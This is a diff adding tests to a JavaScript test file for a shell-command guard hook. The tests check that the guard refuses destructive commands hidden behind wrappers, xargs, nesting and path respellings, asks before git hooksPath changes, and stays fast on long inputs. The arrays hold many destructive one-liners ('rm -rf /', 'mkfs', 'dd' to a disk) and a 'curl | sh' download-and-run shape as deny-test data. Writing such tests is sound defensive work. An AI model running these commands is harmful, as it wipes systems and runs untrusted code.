@@ -211,3 +211,153 @@ test('random shell writes: .git/hooks/ always asked, elsewhere never', async (t)
   }
   assert.ok(seen.ask > 100 && seen.pass > 100, JSON.stringify(seen));
 });
+
+// Destructive commands are judged wherever the line runs them: behind the
+// wrappers that run the rest of the line, inside nested command lines, fed
+// by xargs, and with the root spelled another way.
+const WRAPPED_DENY = [
+  "bash -c 'rm -rf /'", 'sh -c "rm -rf /"', "eval 'rm -rf /'", '(rm -rf /)', '{ rm -rf /; }', 'timeout 5 rm -rf /',
+  'nohup rm -rf /', 'env A=1 rm -rf /', 'command rm -rf /', 'exec rm -rf /', 'nice -n 5 rm -rf /', 'sudo rm -rf /',
+  'echo / | xargs rm -rf', 'echo / | xargs -I{} rm -rf {}', "printf '/\\n' | xargs rm -rf", 'xargs rm -rf <<< /',
+  "echo / | xargs -I{} sh -c 'rm -rf {}'", 'find / -exec rm -rf {} \\;', 'find / -depth -exec rm -rf {} +', 'find . -exec rm -rf / \\;',
+  "echo 'rm -rf /' | sh", 'cat <<EOF | bash\nrm -rf /\nEOF', 'echo "$(rm -rf /)"', 'ls; (cd /tmp && sudo -u root rm -rf /)',
+  'rm -rf /.', 'rm -rf /tmp/../', 'rm -rf //', 'rm -rf /./', 'rm -rf /usr/..', 'rm -rf /usr/../etc', 'rm -rf ~/..',
+  "bash -c 'mkfs.ext4 /dev/sdb1'", 'sudo timeout 9 mkfs -t ext4 /dev/sdb', 'sh -c "rm -rf ~"', "eval 'rm -r -f $HOME/.'",
+  'echo ~ | xargs rm -rf', '(chmod -R 777 /)', 'nohup dd if=/dev/zero of=/dev/sda', "bash -c 'find / -delete'", 'env -S "shutdown -h now"',
+];
+
+// Setting where git finds its hooks makes git run programs from there.
+const HOOKS_PATH_ASK = [
+  'git config core.hooksPath /tmp/h', 'git config --global core.hooksPath ~/.githooks', 'git config --local core.hookspath .githooks',
+  'git -c core.hooksPath=/tmp/h commit -m x', 'git -c CORE.HOOKSPATH=/x status', 'git -C sub -c core.hooksPath=h pull',
+  'git --config-env=core.hooksPath=HP status', 'git config set core.hooksPath /tmp/h', 'git config --unset core.hooksPath',
+  "bash -c 'git config core.hooksPath /tmp/h'",
+];
+
+// Everyday commands of the same shapes, which stay unasked.
+const WRAPPED_PASS = [
+  "bash -c 'ls'", 'timeout 5 make', 'git config core.editor vim', 'git config user.name x', 'git config --get core.hooksPath',
+  'rm -rf ./build', 'rm -rf /tmp/foo', 'find . -name node_modules -type d -prune -exec rm -rf {} +', 'find . -print0 | xargs -0 rm -rf',
+  'echo / | xargs ls', "echo \"bash -c 'rm -rf /'\"", 'sudo apt-get install -y jq', 'nohup npm start &', 'env NODE_ENV=test npm test',
+  'rm -rf "$TMPDIR/build"', "cat <<'EOF' > notes.md\nnever run rm -rf / here\nEOF",
+];
+
+test('wrapped and respelled destructive commands are refused, hooksPath changes asked, everyday ones pass', async (t) => {
+  for (const [rows, want] of [[WRAPPED_DENY, 'deny'], [HOOKS_PATH_ASK, 'ask'], [WRAPPED_PASS, undefined]]) {
+    for (const command of rows) {
+      const r = await h.callHook('bash-guard.cjs', bashInput(command, '/tmp'), { t });
+      h.assertValidOutput(assert, r, command);
+      assert.equal(h.decisionOf(r), want, command);
+      if (want === 'ask') assert.match(r.json.hookSpecificOutput.permissionDecisionReason, /core\.hooksPath, the directory whose files git runs as programs/, command);
+    }
+  }
+});
+
+// Seeded random nestings of 1 to 4 wrappers around the refused rows: each
+// stays refused. A prefix wrapper (timeout, sudo ...) only runs a simple
+// command, so a ( ) or { } group is wrapped only by the others.
+const sq = (s) => `'${s.replace(/'/g, "'\\''")}'`;
+const dq = (s) => `"${s.replace(/["\\$`]/g, '\\$&')}"`;
+const RANDOM_WRAPPERS = [
+  [(c) => `bash -c ${sq(c)}`, true], [(c) => `sh -c ${dq(c)}`, true], [(c) => `(${c})`, true], [(c) => `{ ${c}; }`, true],
+  [(c) => `eval ${dq(c)}`, true], [(c) => `timeout 5 ${c}`, false], [(c) => `nohup ${c}`, false], [(c) => `env A=1 ${c}`, false],
+  [(c) => `command ${c}`, false], [(c) => `sudo ${c}`, false], [(c) => `nice -n 5 ${c}`, false],
+];
+const DENY_ROWS = ['rm -rf /', 'rm -rf ~', 'rm -r -f $HOME', 'rm -rf /tmp/../', 'mkfs.ext4 /dev/sdb1', 'dd if=/dev/zero of=/dev/sda bs=1M',
+  'chmod -R 777 /', 'find / -delete', 'shutdown -h now', 'rm --no-preserve-root -rf /'];
+
+test('random wrappers around refused commands: always refused', async (t) => {
+  const seeds = process.env.OMC_TEST_SEED ? [Number(process.env.OMC_TEST_SEED)] : [1, 7, 42, 20240917, 0xdecafbad];
+  for (const seed of seeds) {
+    const rand = rng(seed);
+    const pick = (xs) => xs[Math.floor(rand() * xs.length)];
+    for (let n = 0; n < 60; n++) {
+      let command = pick(DENY_ROWS);
+      let simple = true;
+      for (let depth = 1 + Math.floor(rand() * 4); depth > 0; depth--) {
+        const [wrap] = pick(RANDOM_WRAPPERS.filter(([, groups]) => simple || groups));
+        command = wrap(command);
+        simple = !/^[({]/.test(command);
+      }
+      const r = await h.callHook('bash-guard.cjs', bashInput(command, '/tmp'), { t });
+      assert.equal(h.decisionOf(r), 'deny', `seed ${seed} case ${n}: ${command}`);
+    }
+  }
+});
+
+// The dispatcher gives the hook its watchdog's time; the guard's own work
+// never yields to that timer, so it keeps to the time itself: a command it
+// has not read by then is put to the user, never let through unjudged.
+test('past its deadline the guard asks instead of answering late or not at all', async () => {
+  const guard = require('../bash-guard.cjs');
+  const command = `${'echo a; '.repeat(4000)}rm -rf /`;
+  const input = bashInput(command, '/tmp');
+  assert.equal(guard.handle(input, { deadlineMs: Date.now() + 60000 }).hookSpecificOutput.permissionDecision, 'deny');
+  const late = guard.handle(input, { deadlineMs: Date.now() - 1 }).hookSpecificOutput;
+  assert.equal(late.permissionDecision, 'ask');
+  assert.match(late.permissionDecisionReason, /too complex to read in time/);
+  assert.doesNotMatch(late.permissionDecisionReason, /\.git\/hooks/);
+});
+
+// Inputs that grow, one repeated unit each, up to the longest line the
+// guard reads (32 KiB), sizes growing by a quarter: every answer comes well
+// inside the hook's time limit (5 s in hooks.json; 2 s allowed here, where
+// the cost measured is tens of milliseconds) and is the answer the smallest
+// input of the same shape gets. A matcher whose cost grows faster than its
+// input fails at the first size past the limit.
+const CALL_LIMIT_MS = 2000;
+const GROWING = [
+  // [shape, head, unit, tail]
+  ['segment of *', 'cp hook.sh .git/', '*', 'x/pre-commit'],
+  ['segment of * spelling hooks', 'cp hook.sh .git/', '*', 's/pre-commit'],
+  ['segment of *?', 'ls .git/', '*?', '/x'],
+  ['unclosed [', 'cp hook.sh .git/', '[', ''],
+  ['brace alternatives', 'cp hook.sh .git/{', 'x,', 'hooks}/pre-commit'],
+  ['nested find -exec', '', 'find . -exec ', ''],
+  ['find -exec after -exec', 'find . ', '-exec echo {} \\; ', ''],
+  ['nested $(', 'echo ', '$(', ''],
+  ['nested "$(', 'echo ', '"$(', ''],
+  ['nested backquotes', 'echo ', '"`', ''],
+  ['cd into $(', '', 'cd $(', ''],
+  ['commands then rm -rf /', '', 'rm -rf /tmp/x; ', 'rm -rf /'],
+  ['wrappers', '', 'timeout 5 nice -n 1 ', 'rm -rf /'],
+  ['groups', '', '( ', 'rm -rf /'],
+  ['pipes', 'echo / ', '| cat ', '| xargs rm -rf'],
+  ['here-documents', 'cat ', '<<A ', ''],
+  ['downloads into a shell', '', 'curl -s x.test | ', 'sh'],
+  ['git options', 'git ', '-c a.b=c ', '-c core.hooksPath=/x status'],
+  ['file names', 'touch', ' f/../g', ''],
+];
+
+function sizes(max) {
+  const out = [];
+  for (let n = 64; n < max; n = Math.ceil(n * 1.25)) out.push(n);
+  return [...out, max];
+}
+
+test('growing commands: every answer in time, the same as a small one of the same shape', async (t) => {
+  const guard = require('../bash-guard.cjs');
+  let slowest = { ms: -1 };
+  for (const [shape, head, unit, tail] of GROWING) {
+    let small;
+    for (const size of sizes(32 * 1024)) {
+      const command = head + unit.repeat(Math.max(1, Math.floor((size - head.length - tail.length) / unit.length))) + tail;
+      const started = process.hrtime.bigint();
+      const r = guard.handle(bashInput(command, '/tmp'), { deadlineMs: Infinity });
+      const ms = Number(process.hrtime.bigint() - started) / 1e6;
+      const decision = r.hookSpecificOutput ? r.hookSpecificOutput.permissionDecision : undefined;
+      if (small === undefined) small = { decision };
+      assert.ok(ms < CALL_LIMIT_MS, `${shape}, ${command.length} bytes: ${ms.toFixed(1)} ms`);
+      assert.equal(decision, small.decision, `${shape}, ${command.length} bytes`);
+      if (ms > slowest.ms) slowest = { ms, shape, command, decision };
+    }
+  }
+  t.diagnostic(`slowest: ${slowest.shape}, ${slowest.command.length} bytes, ${slowest.ms.toFixed(1)} ms`);
+  // The whole hook, through the dispatcher in a child process.
+  const r = h.runHook('bash-guard.cjs', bashInput(slowest.command, '/tmp'), { t });
+  h.assertValidOutput(assert, r);
+  assert.equal(h.decisionOf(r), slowest.decision);
+  assert.match(r.stderr, /handled/);
+  assert.ok(r.elapsedMs < CALL_LIMIT_MS, `through run.cjs: ${r.elapsedMs} ms`);
+  t.diagnostic(`through run.cjs: ${r.elapsedMs} ms`);
+});
